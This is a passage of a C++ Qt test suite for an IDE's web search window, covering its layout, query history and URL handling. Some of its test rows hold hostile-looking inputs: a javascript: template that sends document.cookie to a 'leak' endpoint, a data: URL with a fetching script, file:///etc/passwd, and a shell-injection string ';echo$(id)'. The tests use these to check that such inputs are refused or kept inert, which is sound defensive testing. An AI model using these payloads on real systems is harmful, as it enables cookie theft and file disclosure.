// The search window: its layout, running a search into the real browser or the system's
// browser, the query history, the browser area's heights and docking.
#include <QAbstractItemView>
#include <QApplication>
#include <QClipboard>
#include <QCompleter>
#include <QContextMenuEvent>
#include <QLabel>
#include <QLineEdit>
#include <QMenu>
#include <QMessageBox>
#include <QProgressBar>
#include <QTest>
#include <csignal>

#include "HostMessages.h"
#include "SearchEngineFrm.h"
#include "TestMain.h"
#include "tst_zenquilform.h"

using namespace zqwindow;

namespace {

QStringList Opened(const zqtest::RecordingOpener& Opener) {
    QStringList Urls;
    for (const QStringList& Call : Opener.Calls())
        Urls << Call.join(QLatin1Char('|'));
    return Urls;
}

// Clicks "..." and lets Answer work the Configure Search Engines dialog, which it must close.
void Customize(TZenquilForm* F, const std::function<void(TSearchEngineForm*)>& Answer) {
    bool Answered = false;
    zqtest::AnswerNextModal([&](QWidget* Modal) {
        if (auto* Dialog = qobject_cast<TSearchEngineForm*>(Modal)) {
            Answered = true;
            Answer(Dialog);
        }
    });
    QTest::mouseClick(Child(F, "btnCustomize"), Qt::LeftButton);
    QVERIFY(Answered);
    QVERIFY(F->findChildren<TSearchEngineForm*>().isEmpty()); // released after its run
}

// Moves the list view's row From to To, as a drag in the dialog does.
void MoveRow(TSearchEngineForm* D, int From, int To) {
    D->lstvwSearchEngines->insertTopLevelItem(To, D->lstvwSearchEngines->takeTopLevelItem(From));
}

// Whether the pixmap has an opaque pixel at (X, Y).
bool Opaque(const QImage& Image, int X, int Y) {
    return qAlpha(Image.pixel(X, Y)) > 0;
}

} // namespace

class TstZenquilForm : public QObject {
    Q_OBJECT
    zqtest::LoopbackServer Server;

    QString Location(TZenquilForm* F) const {
        return F->FWebBrowser->GetWideStringProp(BrowserPropAddress);
    }
    // Waits until the server served Path and the browser shows it.
    bool Shows(TZenquilForm* F, const QString& Path) {
        return zqtest::WaitFor([&] { return Server.Requests().contains(Path); }) &&
               zqtest::WaitFor([&] { return Location(F) == Server.Url(Path); });
    }

private slots:
    void init() {
        Server.ClearRequests();
        Server.Pages.clear();
        zqtest::RecordedExceptions().clear();
    }
    void cleanup() { QVERIFY(zqtest::RecordedExceptions().empty()); }

    // ---- Layout

    void controls_data() {
        QTest::addColumn<QString>("Name");
        QTest::addColumn<QRect>("Bounds");
        QTest::addColumn<QString>("Text");
        QTest::addColumn<QString>("Hint");
        // As wide as the room left of the engine box: the dialog font's substitutes are a
        // pixel wider than the framework's font.
        QTest::newRow("Label1") << "Label1" << QRect(2, 6, 38, 13) << "Search"
                                << "";
        QTest::newRow("cmbxEngines") << "cmbxEngines" << QRect(41, 2, 125, 21) << ""
                                     << "Select a search engine. Click '...' to modify.";
        QTest::newRow("btnCustomize") << "btnCustomize" << QRect(169, 2, 23, 20) << "..."
                                      << "Configure Web Search";
        // Right-aligned across the room left of the query box, so that "for" ends where it
        // did and a longer translation grows to the left instead of being cut off.
        QTest::newRow("Label2") << "Label2" << QRect(2, 27, 34, 13) << "for"
                                << "";
        QTest::newRow("cmbxQuery") << "cmbxQuery" << QRect(41, 24, 124, 21) << ""
                                   << "Enter your search query here";
        QTest::newRow("btnSearch") << "btnSearch" << QRect(168, 26, 26, 20) << "&Go"
                                   << "Search for your query";
        QTest::newRow("btnUpDown") << "btnUpDown" << QRect(26, 49, 59, 16) << ""
                                   << "Minimize/Maximize Embedded Browser";
        QTest::newRow("btnRefresh") << "btnRefresh" << QRect(87, 46, 23, 22) << ""
                                    << "Refresh";
        QTest::newRow("btnBack") << "btnBack" << QRect(110, 46, 23, 22) << ""
                                 << "Go Back";
        QTest::newRow("btnForward") << "btnForward" << QRect(133, 46, 23, 22) << ""
                                    << "Go Forward";
    }
    void controls() {
        QFETCH(QString, Name);
        QFETCH(QRect, Bounds);
        QFETCH(QString, Text);
        QFETCH(QString, Hint);
        Settings S;
        WindowPtr F = NewWindow();
        QWidget* C = Child(F.get(), Name.toLatin1().constData());
        QCOMPARE(C->parentWidget()->objectName(), QStringLiteral("Panel1"));
        QCOMPARE(C->geometry(), Bounds);
        QCOMPARE(C->toolTip(), Hint);
        if (auto* L = qobject_cast<QLabel*>(C))
            QCOMPARE(L->text(), Text);
        if (auto* B = qobject_cast<QToolButton*>(C)) {
            QCOMPARE(B->text(), Text);
            QCOMPARE(B->focusPolicy(), Qt::NoFocus); // speed buttons never take the focus
        }
    }

    void windowAndBoxes() {
        Settings S;
        WindowPtr F = NewWindow();
        QCOMPARE(F->objectName(), QStringLiteral("ZenquilForm"));
        QCOMPARE(F->windowTitle(), QStringLiteral("Web Search"));
        QVERIFY(F->KeyPreview());
        QCOMPARE(F->DesktopSection, std::string("Zenquil"));
        QVERIFY(F->SaveInDesktop);
        QCOMPARE(Child(F.get(), "pnlTop")->geometry(), QRect(0, 0, F->width(), 70));
        QCOMPARE(Child(F.get(), "Panel1")->geometry(), QRect(3, 1, 195, 70));
        QVERIFY(!Engines(F.get())->isEditable());
        QVERIFY(Query(F.get())->isEditable());
        QCOMPARE(Query(F.get())->insertPolicy(), QComboBox::NoInsert);
        QCOMPARE(Query(F.get())->maxVisibleItems(), 10);
        for (const char* Name : {"btnUpDown", "btnRefresh", "btnBack", "btnForward"})
            QVERIFY(Child<QToolButton>(F.get(), Name)->autoRaise());
        // Tab goes from the engine box to the query box.
        Engines(F.get())->setFocus();
        QTest::keyClick(Engines(F.get()), Qt::Key_Tab);
        QCOMPARE(QApplication::focusWidget(), Query(F.get()));
    }

    // pnlTop spans the width; Panel1, anchored to the top only, keeps its centre's place.
    void panelsFollowTheWidth() {
        Settings S;
        WindowPtr F = NewWindow();
        QWidget* Panel1 = Child(F.get(), "Panel1");
        const double Fraction = (Panel1->x() + Panel1->width() / 2.0) / F->width();
        F->resize(405, F->height());
        QCOMPARE(Child(F.get(), "pnlTop")->width(), 405);
        QCOMPARE(Panel1->width(), 195);
        QVERIFY(qAbs((Panel1->x() + Panel1->width() / 2.0) / 405 - Fraction) < 0.01);
        QCOMPARE(F->FWebBrowser->Widget()->geometry(), QRect(0, 70, 405, F->height() - 70));
    }

    void actionsAndMenu() {
        Settings S;
        WindowPtr F = NewWindow();
        QStringList Names;
        for (int I = 0; I < F->DockActionList.Count(); ++I)
            Names << F->DockActionList.Actions(I)->objectName();
        QCOMPARE(Names, QStringList({"DockableCmd", "StayOnTopCmd", "actnRefresh", "actnBack",
                                     "EditCopy1", "EditCut1", "actnForward", "EditPaste1",
                                     "EditSelectAll1", "EditUndo1", "EditSelectAll2"}));
        const struct {
            const char* Name;
            const char* Caption;
            QKeySequence Shortcut;
        } Edit[] = {{"EditCopy1", "&Copy", QKeySequence("Ctrl+C")},
                    {"EditCut1", "Cu&t", QKeySequence("Ctrl+X")},
                    {"EditPaste1", "&Paste", QKeySequence("Ctrl+V")},
                    {"EditUndo1", "&Undo", QKeySequence("Ctrl+Z")},
                    {"EditSelectAll1", "Select &All", QKeySequence()},
                    {"EditSelectAll2", "Select &All", QKeySequence()}};
        for (const auto& E : Edit) {
            QAction* A = Action(F.get(), E.Name);
            QCOMPARE(A->text(), QString::fromLatin1(E.Caption));
            QCOMPARE(A->shortcut(), E.Shortcut);
            QCOMPARE(A->property("Category").toString(), QStringLiteral("Edit"));
        }

        auto* Menu = Child<QMenu>(F.get(), "popRightClick");
        QStringList Items;
        for (QAction* A : Menu->actions())
            Items << A->objectName();
        QCOMPARE(Items, QStringList({"OpenInBrowser1", "CopyAddress1", "N2", "mnuDockable",
                                     "mnuStayOnTop", "N1", "About1"}));
        QVERIFY(Menu->actions()[2]->isSeparator());
        QVERIFY(Menu->actions()[5]->isSeparator());
        QCOMPARE(Menu->actions()[6]->text(), QStringLiteral("About..."));
        // The two items stand for the base form's actions: same text and state, same effect.
        QAction* Item = Action(F.get(), "mnuStayOnTop");
        QCOMPARE(Item->text(), F->StayOnTopCmd->text());
        QCOMPARE(Item->isChecked(), F->StayOnTopCmd->isChecked());
        // A right click on Panel1 (here on its label) and on the window shows the menu.
        for (const char* Where : {"Label1", "pnlTop"}) {
            QWidget* W = Child(F.get(), Where);
            QContextMenuEvent Click(QContextMenuEvent::Mouse, QPoint(2, 2),
                                    W->mapToGlobal(QPoint(2, 2)));
            QApplication::sendEvent(W, &Click);
            QVERIFY2(Menu->isVisible(), Where);
            Menu->hide();
        }
        const bool Before = F->DockableCmd->isChecked();
        Action(F.get(), "mnuDockable")->trigger();
        QCOMPARE(F->DockableCmd->isChecked(), !Before);
        QCOMPARE(Action(F.get(), "mnuDockable")->isChecked(), !Before);
    }

    // Only the window ZenquilForm refers to clears it when it goes.
    void destroyClearsItsOwnReference() {
        Settings S;
        WindowPtr First = NewWindow(false, true);
        WindowPtr Second = NewWindow(false, true);
        QCOMPARE(::ZenquilForm, Second.get());
        First.reset();
        QCOMPARE(::ZenquilForm, Second.get());
        Second.reset();
        QCOMPARE(::ZenquilForm, nullptr);
    }

    void about() {
        Settings S;
        WindowPtr F = NewWindow();
        QString Shown;
        zqtest::AnswerNextModal([&](QWidget* Modal) {
            if (auto* Box = qobject_cast<QMessageBox*>(Modal)) {
                Shown = Box->text();
                Box->accept();
            }
        });
        Action(F.get(), "About1")->trigger();
        QCOMPARE(Shown, QStringLiteral("About Stuff Here"));
    }

    // The browser buttons' glyphs: a normal and a greyed image of 18 x 18, and btnUpDown's
    // marks from its 52 x 5 images, drawn through their masks.
    void glyphs() {
        Settings S;
        WindowPtr F = NewWindow();
        for (const char* Name : {"btnRefresh", "btnBack", "btnForward"}) {
            const QIcon Icon = Child<QToolButton>(F.get(), Name)->icon();
            const QImage Normal = Icon.pixmap(18, 18, QIcon::Normal).toImage();
            const QImage Greyed = Icon.pixmap(18, 18, QIcon::Disabled).toImage();
            QCOMPARE(Normal.size(), QSize(18, 18));
            QVERIFY2(Normal != Greyed, Name);
            QVERIFY(Opaque(Normal, 9, 9) || Opaque(Normal, 9, 4)); // something is drawn
        }
        const QImage Left = Child<QToolButton>(F.get(), "btnBack")->icon().pixmap(18, 18).toImage();
        const QImage Right =
            Child<QToolButton>(F.get(), "btnForward")->icon().pixmap(18, 18).toImage();
        QVERIFY(Opaque(Left, 3, 9) && !Opaque(Left, 15, 3)); // the head at the left
        QCOMPARE(Right, Left.mirrored(true, false));

        QCOMPARE(F->imglstUpDown.Count(), 2);
        QPixmap Up, Down;
        F->imglstUpDown.GetBitmap(0, Up);
        F->imglstUpDown.GetBitmap(1, Down);
        QCOMPARE(Up.size(), QSize(52, 5));
        const QImage U = Up.toImage(), D = Down.toImage();
        // Up: the tips at the top; down: at the bottom; the dotted line between; clear between.
        QVERIFY(Opaque(U, 4, 0) && !Opaque(U, 0, 0) && Opaque(U, 0, 4));
        QVERIFY(Opaque(D, 4, 4) && !Opaque(D, 0, 4) && Opaque(D, 0, 0));
        QVERIFY(Opaque(U, 47, 0) && Opaque(D, 47, 4));
        QVERIFY(Opaque(U, 20, 2) != Opaque(U, 21, 2));
        QVERIFY(!Opaque(U, 20, 0) && !Opaque(U, 21, 4));

        // The button shows image 0 while the area is shown, image 1 once it is hidden.
        auto* UpDown = Child<QToolButton>(F.get(), "btnUpDown");
        QCOMPARE(UpDown->icon().pixmap(52, 5).toImage(), U);
        UpDown->click();
        QCOMPARE(UpDown->icon().pixmap(52, 5).toImage(), D);
    }

    // ---- Running a search

    // Each of the four triggers searches; the URL reaches the server as the engine and the
    // encoding make it.
    void searchReachesTheServer_data() {
        QTest::addColumn<QString>("Template");
        QTest::addColumn<QString>("Text");
        QTest::addColumn<QString>("Trigger");
        QTest::addColumn<QString>("Expected");
        QTest::newRow("enter") << "/search?q=%s"
                               << "two words"
                               << "enter"
                               << "/search?q=two+words";
        QTest::newRow("own %25 kept") << "/query.html?col=nowebdsp&qt=%s&qs=&pw=100%25"
                                      << "50% off"
                                      << "enter"
                                      << "/query.html?col=nowebdsp&qt=50%25+off&qs=&pw=100%25";
        // A "%" that starts no escape leaves the encoded query as it is.
        QTest::newRow("second %s") << "/s?q=%s&r=%s"
                                   << "a&b"
                                   << "enter"
                                   << "/s?q=a%26b&r=%25s";
        QTest::newRow("upper-case %S") << "/s?q=%s&r=%S"
                                       << "a&b"
                                       << "enter"
                                       << "/s?q=a%26b&r=%25S";
        QTest::newRow("lone % at the end") << "/s?q=%s&pw=100%"
                                           << "a&b"
                                           << "enter"
                                           << "/s?q=a%26b&pw=100%25";
        QTest::newRow("bytes") << "/s?q=%s"
                               << "été&x=1"
                               << "enter"
                               << "/s?q=%C3%A9t%C3%A9%26x%3D1";
        QTest::newRow("go") << "/s?q=%s"
                            << "go"
                            << "go"
                            << "/s?q=go";
        QTest::newRow("engine picked") << "/s?q=%s"
                                       << "pick"
                                       << "engine"
                                       << "/second?q=pick";
        QTest::newRow("earlier query") << "/s?q=%s"
                                       << "older"
                                       << "history"
                                       << "/s?q=older";
        QTest::newRow("no %s") << "/fixed"
                               << "ignored"
                               << "enter"
                               << "/fixed";
    }
    void searchReachesTheServer() {
        QFETCH(QString, Template);
        QFETCH(QString, Text);
        QFETCH(QString, Trigger);
        QFETCH(QString, Expected);
        Settings S;
        S.SetEngines({{"Loop", Server.Url(Template)}, {"Second", Server.Url("/second?q=%s")}});
        WindowPtr F = NewWindow();
        QComboBox* Box = Query(F.get());
        if (Trigger == "enter") {
            TypeAndEnter(F.get(), Text);
        } else if (Trigger == "go") {
            Box->setEditText(Text);
            QTest::mouseClick(Child(F.get(), "btnSearch"), Qt::LeftButton);
        } else if (Trigger == "engine") {
            Box->setEditText(Text);
            Engines(F.get())->setFocus();
            QTest::keyClick(Engines(F.get()), Qt::Key_Down); // the user's choice
        } else {
            Box->addItem(QStringLiteral("newer"));
            Box->addItem(Text);
            Box->setCurrentIndex(0);
            Box->setFocus();
            QTest::keyClick(Box, Qt::Key_Down); // the user picks the second entry
        }
        QVERIFY(Shows(F.get(), Expected));
        QCOMPARE(Server.Requests(), QStringList{Expected});
        QCOMPARE(Box->currentText(), Text);
        QCOMPARE(Box->lineEdit()->selectedText(), Text);
        QCOMPARE(QApplication::focusWidget(), Box);
        QCOMPARE(Box->itemText(0), Trigger == "history" ? QStringLiteral("newer") : Text);
    }

    // An engine whose name is no valid UTF-8 (in a list another program wrote) shows
    // readably, searches with its own search string, and is saved as it is stored.
    void engineNameNotUtf8() {
        Settings S;
        S.SetEngines({{"Caf\xE9", Server.Url("/cafe?q=%s")},
                      {"\x93Quoted\x94", Server.Url("/quoted?q=%s")},
                      {"Plain", Server.Url("/plain?q=%s")}});
        WindowPtr F = NewWindow();
        QCOMPARE(Items(Engines(F.get())),
                 QStringList({QStringLiteral("Caf\u00E9"), "\\x93Quoted\\x94", "Plain"}));
        Engines(F.get())->setCurrentIndex(0);
        TypeAndEnter(F.get(), "one");
        QVERIFY(Shows(F.get(), "/cafe?q=one"));
        Engines(F.get())->setCurrentIndex(1);
        TypeAndEnter(F.get(), "two");
        QVERIFY(Shows(F.get(), "/quoted?q=two"));
        QCOMPARE(Server.Requests(), QStringList({"/cafe?q=one", "/quoted?q=two"}));

        TMemIniFile Desktop(FromWide(S.Path("desktop.ini")));
        F->StateToSave = true;
        F->SaveWindowState(&Desktop, true);
        QCOMPARE(Desktop.ReadString("Zenquil", "Last Search Engine", ""),
                 std::string("\x93Quoted\x94"));
        // Shown again, the box is filled again and keeps the engine.
        F->hide();
        F->show();
        QCOMPARE(Engines(F.get())->currentIndex(), 1);
    }

    // With the mode off or without a browser the system's opener gets the URL exactly, as
    // its single argument; nothing reaches the embedded browser.
    void searchOpensTheSystemBrowser_data() {
        QTest::addColumn<bool>("NoBrowser");
        QTest::addColumn<QString>("Template");
        QTest::addColumn<QString>("Expected");
        QTest::newRow("mode off") << false << "http://example.invalid/s?q=%s&x=%s"
                                  << "http://example.invalid/s?q=a+%26+b&x=%s";
        QTest::newRow("no browser") << true << "http://example.invalid/s?q=%s&pw=100%25#frag"
                                    << "http://example.invalid/s?q=a+%26+b&pw=100%25#frag";
        QTest::newRow("upper-case S") << true << "http://example.invalid/s?q=%S"
                                      << "http://example.invalid/s?q=%S";
        QTest::newRow("shell characters") << true << "http://example.invalid/s?q=%s;echo$(id)'x'"
                                          << "http://example.invalid/s?q=a+%26+b;echo$(id)'x'";
    }
    void searchOpensTheSystemBrowser() {
        QFETCH(bool, NoBrowser);
        QFETCH(QString, Template);
        QFETCH(QString, Expected);
        zqtest::RecordingOpener Opener;
        Settings S;
        S.SetEngines({{"Shell", Template}});
        WindowPtr F = NewWindow(true, NoBrowser);
        QCOMPARE(F->FWebBrowser == nullptr, NoBrowser);
        if (!NoBrowser)
            F->SetUseSameWindow(false);
        TypeAndEnter(F.get(), "a & b");
        QVERIFY(Opener.WaitForCalls(1));
        QCOMPARE(Opened(Opener), QStringList{Expected});
        QCOMPARE(Query(F.get())->lineEdit()->selectedText(), QStringLiteral("a & b"));
        if (!NoBrowser)
            QVERIFY(Location(F.get()).isEmpty());
    }

    // Searches open only http and https addresses, in the embedded browser and the system's:
    // anything else is refused with a message in the IDE and opens nothing. The script of a
    // javascript: or data: address would ask the server for /leak.
    void searchOpensOnlyWebAddresses_data() {
        QTest::addColumn<bool>("Embedded");
        QTest::addColumn<QString>("Template"); // {leak} is the server's /leak, {port} its port
        QTest::addColumn<bool>("Refused");
        const struct {
            const char* Name;
            const char* Template;
            bool RefusedEmbedded, RefusedShell;
        } Rows[] = {
            {"javascript", "javascript:fetch('{leak}?c='+document.cookie)//%s", true, true},
            {"javascript, spaces and case", "  JavaScript:fetch('{leak}')//%s", true, true},
            {"data", "data:text/html,<script>fetch('{leak}')</script>%s", true, true},
            {"file", "file:///etc/passwd?%s", true, true},
            {"a path", "/etc/passwd?%s", true, true},
            {"ftp", "ftp://127.0.0.1:{port}/%s", true, true},
            {"upper-case scheme", "HTTP://127.0.0.1:{port}/%s", false, false},
            // The embedded browser completes an address without a scheme; the desktop's opener
            // would take it for a file.
            {"no scheme", "127.0.0.1:{port}/bare?q=%s", false, true},
        };
        for (const auto& R : Rows) {
            QTest::addRow("embedded, %s", R.Name) << true << R.Template << R.RefusedEmbedded;
            QTest::addRow("system browser, %s", R.Name) << false << R.Template << R.RefusedShell;
        }
        // (The loopback server speaks no TLS.)
        QTest::newRow("system browser, https") << false << "https://example.invalid/?q=%s" << false;
    }
    void searchOpensOnlyWebAddresses() {
        QFETCH(bool, Embedded);
        QFETCH(QString, Template);
        QFETCH(bool, Refused);
        Template.replace("{leak}", Server.Url("/leak"))
            .replace("{port}", QString::number(Server.Port()));
        zqtest::RecordingOpener Opener;
        Settings S;
        S.SetEngines({{"Web", Server.Url("/page?q=%s")}, {"Shared", Template}});
        WindowPtr F = NewWindow();
        if (Embedded) { // a page to run script in
            TypeAndEnter(F.get(), "first");
            QVERIFY(Shows(F.get(), "/page?q=first"));
            Server.ClearRequests();
        } else {
            F->SetUseSameWindow(false);
        }
        Engines(F.get())->setCurrentIndex(1);
        zqtest::HostMessages Messages;
        TypeAndEnter(F.get(), "x");
        const QString URL = QString(Template).replace("%s", "x");
        if (Refused) {
            zqtest::WaitFor([] { return false; }, 500);
            QCOMPARE(Server.Requests(), QStringList());
            QVERIFY(Opener.Calls().empty());
            QCOMPARE(Messages.Lines(),
                     QStringList{"error: \"" + URL +
                                 "\" was not opened: Web Search opens only http and https "
                                 "addresses."});
            if (Embedded)
                QCOMPARE(Location(F.get()), Server.Url("/page?q=first"));
        } else if (Embedded) {
            QVERIFY(zqtest::WaitFor([&] { return Server.Requests().size() == 1; }));
            QVERIFY(Messages.Lines().isEmpty());
        } else {
            QVERIFY(Opener.WaitForCalls(1));
            QCOMPARE(Opened(Opener), QStringList{URL});
            QVERIFY(Messages.Lines().isEmpty());
        }
        QCOMPARE(Query(F.get())->lineEdit()->selectedText(), QStringLiteral("x"));
    }

    // When the system's browser cannot be started, the IDE says so; the query stays.
    void systemBrowserNotStarted_data() {
        QTest::addColumn<int>("Kind");
        QTest::newRow("no opener") << int(zqtest::FailingOpener::Missing);
        QTest::newRow("opener that cannot run") << int(zqtest::FailingOpener::Broken);
    }
    void systemBrowserNotStarted() {
        QFETCH(int, Kind);
        Settings S;
        S.SetEngines({{"Shell", "http://example.invalid/?q=%s"}});
        WindowPtr F = NewWindow(true, true);
        zqtest::HostMessages Messages;
        {
            zqtest::FailingOpener Failing{zqtest::FailingOpener::Kind(Kind)};
            TypeAndEnter(F.get(), "lost");
        }
        QCOMPARE(Messages.Lines(),
                 QStringList{"error: Could not open \"http://example.invalid/?q=lost\": "
                             "the system's opener (xdg-open) could not be "
                             "started."});
        QCOMPARE(Items(Query(F.get())), QStringList{"lost"});
        QCOMPARE(Query(F.get())->lineEdit()->selectedText(), QStringLiteral("lost"));
    }

    // An opener that starts but finds no browser says so only by its exit code, a moment later.
    void systemBrowserFailsLater() {
        Settings S;
        S.SetEngines({{"Shell", "http://example.invalid/?q=%s"}});
        WindowPtr F = NewWindow(true, true);
        zqtest::HostMessages Messages;
        zqtest::FailingOpener Failing{zqtest::FailingOpener::NoProgram};
        TypeAndEnter(F.get(), "later");
        QVERIFY(zqtest::WaitFor([&] { return !Messages.Lines().isEmpty(); }));
        QCOMPARE(Messages.Lines(),
                 QStringList{"error: Could not open \"http://example.invalid/?q=later\": "
                             "the system's opener (xdg-open) failed with exit code 3."});
    }

    // An empty query does nothing at all; a search without an engine (an empty engine list)
    // keeps the query in the history and selects it, but opens nothing anywhere.
    void emptyQueryOrNoEngine() {
        zqtest::RecordingOpener Opener;
        {
            Settings S;
            S.SetEngines({{"Loop", Server.Url("/s?q=%s")}});
            WindowPtr F = NewWindow();
            Child(F.get(), "btnSearch")->setFocus();
            Query(F.get())->setEditText(QString());
            QTest::mouseClick(Child(F.get(), "btnSearch"), Qt::LeftButton);
            QCOMPARE(Query(F.get())->count(), 0);
        }
        WindowPtr F = NewWindow(); // no settings file: no engines
        QCOMPARE(Engines(F.get())->count(), 0);
        TypeAndEnter(F.get(), "lost");
        QCOMPARE(Items(Query(F.get())), QStringList{"lost"});
        QCOMPARE(Query(F.get())->lineEdit()->selectedText(), QStringLiteral("lost"));
        zqtest::WaitFor([] { return false; }, 300);
        QVERIFY(Opener.Calls().empty());
        QVERIFY(Server.Requests().isEmpty());
        QVERIFY(Location(F.get()).isEmpty());
    }

    // History rules: the 51st entry goes first when there are more than 50, the query is
    // inserted at the top unless present letter case aside, never more than 51 entries.
    void queryHistory_data() {
        QTest::addColumn<int>("Count");
        QTest::addColumn<QString>("Text");
        QTest::addColumn<int>("CountAfter");
        QTest::addColumn<QString>("First");
        QTest::addColumn<int>("PositionOfText");
        QTest::newRow("49 + new") << 49 << "new" << 50 << "new" << 0;
        QTest::newRow("50 + new") << 50 << "new" << 51 << "new" << 0;
        QTest::newRow("51 + new") << 51 << "new" << 51 << "new" << 0;
        QTest::newRow("51, present at 3") << 51 << "q3" << 50 << "q0" << 3;
        QTest::newRow("51, equal to 50") << 51 << "q50" << 51 << "q50" << 0;
        QTest::newRow("51, the one at 50 picked") << 51 << "q50 picked" << 51 << "q50" << 0;
        QTest::newRow("Foo with foo") << 5 << "Q2" << 5 << "q0" << 2;
        QTest::newRow("Ärger with ärger") << 0 << "ärger" << 1 << "ärger" << 0;
    }
    void queryHistory() {
        QFETCH(int, Count);
        QFETCH(QString, Text);
        QFETCH(int, CountAfter);
        QFETCH(QString, First);
        QFETCH(int, PositionOfText);
        zqtest::RecordingOpener Opener;
        Settings S;
        S.SetEngines({{"Shell", "http://example.invalid/?q=%s"}});
        WindowPtr F = NewWindow(true, true);
        QComboBox* Box = Query(F.get());
        for (int I = 0; I < Count; ++I)
            Box->addItem(QStringLiteral("q%1").arg(I));
        if (Text == QStringLiteral("ärger")) {
            Box->addItem(QStringLiteral("ÄRGER"));
            CountAfter = 1;
            First = QStringLiteral("ÄRGER");
        }
        if (Text.endsWith(QLatin1String(" picked"))) { // chosen from the list, then Go
            Text = QStringLiteral("q50");
            Box->setCurrentIndex(50);
            QTest::mouseClick(Child(F.get(), "btnSearch"), Qt::LeftButton);
        } else {
            TypeAndEnter(F.get(), Text);
        }
        QCOMPARE(Box->count(), CountAfter);
        QCOMPARE(Box->itemText(0), First);
        QVERIFY(SameText(FromWide(Box->itemText(PositionOfText)), FromWide(Text)));
        if (Count == 51 && Text != QStringLiteral("q50"))
            QVERIFY(!Items(Box).contains(QStringLiteral("q50")));
        QCOMPARE(Box->currentText(), Text); // the box still holds the query
        QVERIFY(Opener.WaitForCalls(1));
    }

    // Searching past the bound keeps what plain removal of the 51st entry and insertion at the
    // top give: the same entries, and the query in the edit, in a box that started empty and
    // after the user picked an entry. The query's entry is the current one, so the drop-down
    // opens on it, at the top (it opened scrolled to the oldest query before).
    void queryHistoryPastTheBound_data() {
        QTest::addColumn<int>("Picked");  // entry chosen from the list before the last searches
        QTest::addColumn<bool>("InPage"); // searched into the window's browser
        QTest::newRow("started empty") << -1 << false;
        QTest::newRow("the 51st picked") << 50 << false;
        QTest::newRow("the 50th picked") << 49 << false;
        QTest::newRow("the 3rd picked") << 2 << false;
        // The page is asked for first and the history follows: once the request has left,
        // the box is as it would have been.
        QTest::newRow("started empty, in the page") << -1 << true;
        QTest::newRow("the 51st picked, in the page") << 50 << true;
    }
    void queryHistoryPastTheBound() {
        QFETCH(int, Picked);
        QFETCH(bool, InPage);
        zqtest::RecordingOpener Opener;
        Settings S;
        S.SetEngines({{"Shell", InPage ? Server.Url("/s?q=%s") : "http://example.invalid/?q=%s"}});
        WindowPtr F = NewWindow(true, !InPage);
        QComboBox* Box = Query(F.get());
        QComboBox Plain;
        Plain.setEditable(true);
        const auto Search = [&](const QString& Text) {
            TypeAndEnter(F.get(), Text);
            if (Plain.count() > 50)
                Plain.removeItem(50);
            if (Plain.findText(Text, Qt::MatchFixedString) < 0)
                Plain.insertItem(0, Text);
            Plain.setEditText(Text);
            if (InPage)
                QVERIFY(zqtest::WaitFor([&] {
                    return Server.Requests().contains("/s?q=" + Text) &&
                           Items(Box) == Items(&Plain) && Box->lineEdit()->hasSelectedText();
                }));
        };
        for (int I = 0; I < 52; ++I)
            Search(QStringLiteral("q%1").arg(I));
        if (Picked >= 0) {
            Box->setCurrentIndex(Picked);
            Plain.setCurrentIndex(Picked);
        }
        // New queries, then one the list holds in other letter case.
        for (const QString& Text : {QStringLiteral("q52"), QStringLiteral("q53"),
                                    QStringLiteral("q54"), QStringLiteral("Q40")}) {
            Search(Text);
            QCOMPARE(Items(Box), Items(&Plain));
            QCOMPARE(Box->currentIndex(), Plain.findText(Text, Qt::MatchFixedString));
            QCOMPARE(Box->currentText(), Text);
            QCOMPARE(Box->lineEdit()->selectedText(), Text);
            QCOMPARE(QApplication::focusWidget(), Box);
        }
        Search(QStringLiteral("q55"));
        QCOMPARE(Box->currentIndex(), 0);
        // Qt 5's offscreen platform crashes making the next window once a drop-down has been
        // open in a window with a page; the rows without one open it.
        if (InPage)
            return;
        Box->showPopup();
        QVERIFY(zqtest::WaitFor([&] { return Box->view()->isVisible(); }));
        QCOMPARE(Box->view()->currentIndex().row(), 0);
        const QModelIndex Top = Box->view()->model()->index(0, 0);
        QVERIFY(Box->view()->viewport()->rect().contains(Box->view()->visualRect(Top)));
        Box->hidePopup();
    }

    // What the user does at once after Enter, before the page's request can have left (no
    // event was handled in between), finds the search complete: the typed letter replaces the
    // selected query and the list offers the query; a second Enter at once follows the first
    // in the history. Nothing is lost in between.
    void inputBeforeTheRequestSeesTheSearch() {
        Settings S;
        S.SetEngines({{"Loop", Server.Url("/s?q=%s")}});
        WindowPtr F = NewWindow();
        QComboBox* Box = Query(F.get());
        TypeAndEnter(F.get(), "alpha");
        TypeKeys(Box, "a");
        QCOMPARE(Box->currentText(), QStringLiteral("a"));
        QCOMPARE(Items(Box), QStringList{"alpha"});
        QAbstractItemView* Offered = Box->completer()->popup();
        QVERIFY(Offered->isVisible());
        QCOMPARE(Offered->model()->index(0, 0).data().toString(), QStringLiteral("alpha"));

        PressKey(Box, Qt::Key_Escape); // the list closes
        TypeAndEnter(F.get(), "beta");
        TypeAndEnter(F.get(), "gamma");
        QCOMPARE(Items(Box), QStringList({"beta", "alpha"})); // gamma's request has not left
        QVERIFY(Shows(F.get(), "/s?q=gamma"));
        QVERIFY(zqtest::WaitFor([&] { return Box->count() == 3; }));
        QCOMPARE(Items(Box), QStringList({"gamma", "beta", "alpha"}));
        QCOMPARE(Box->currentIndex(), 0);
        QCOMPARE(Box->lineEdit()->selectedText(), QStringLiteral("gamma"));
        QCOMPARE(QApplication::focusWidget(), Box);

        // The IDE saving the desktop at once after a search saves it with the search.
        TypeAndEnter(F.get(), "delta");
        TMemIniFile Desktop(FromWide(S.Path("desktop.ini")));
        F->StateToSave = true;
        F->SaveWindowState(&Desktop, true);
        QCOMPARE(Desktop.ReadString("Zenquil Saved Queries", "0", ""), std::string("delta"));
        QVERIFY(Shows(F.get(), "/s?q=delta"));
    }

    // A search whose page needs no request (a place within the page shown) still gets its
    // history entry, its selection and no loading bar left behind.
    void searchWithoutRequestIsCompleted() {
        Server.Pages["/page"] = "<html><body><p id='one'>one</p><p id='two'>two</p></body></html>";
        Settings S;
        S.SetEngines({{"Within", Server.Url("/page#%s")}});
        WindowPtr F = NewWindow();
        QComboBox* Box = Query(F.get());
        TypeAndEnter(F.get(), "one");
        QVERIFY(zqtest::WaitFor([&] { return Location(F.get()) == Server.Url("/page#one"); }));
        QVERIFY(zqtest::WaitFor([&] { return Box->count() == 1; }));
        Server.ClearRequests();
        TypeAndEnter(F.get(), "two");
        QVERIFY(zqtest::WaitFor([&] { return Box->count() == 2; }));
        QCOMPARE(Items(Box), QStringList({"two", "one"}));
        QCOMPARE(Box->lineEdit()->selectedText(), QStringLiteral("two"));
        QVERIFY(zqtest::WaitFor([&] { return Location(F.get()) == Server.Url("/page#two"); }));
